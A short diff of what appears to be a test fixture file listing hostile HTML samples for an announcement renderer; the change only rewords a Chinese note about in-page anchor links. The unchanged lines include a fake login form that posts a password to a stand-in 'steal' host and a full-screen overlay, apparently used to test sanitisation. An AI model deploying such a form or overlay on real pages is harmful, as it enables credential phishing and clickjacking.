@@ -43,7 +43,7 @@ export const HOSTILE_CONTENT = [
   '<form action="https://example.invalid/steal"><input type="password" placeholder="请输入密码"><button>登录</button></form>',
   '<div style="position: fixed; inset: 0; z-index: 2147483647; background: url(https://example.invalid/x.png)">全屏覆盖层</div>',
   '<p style="margin-top: 600px">以上内容仅用于检验。</p>',
-  '<h3 id="notes">注意事项</h3><p>页内跳转停在这里，应用不离开当前页面。</p>',
+  '<h3 id="notes">注意事项</h3><p>从页内链接跳到这里时，应用仍停在当前页面。</p>',
 ].join('');
 
 export const SEED_ANNOUNCEMENTS: SeedAnnouncement[] = [
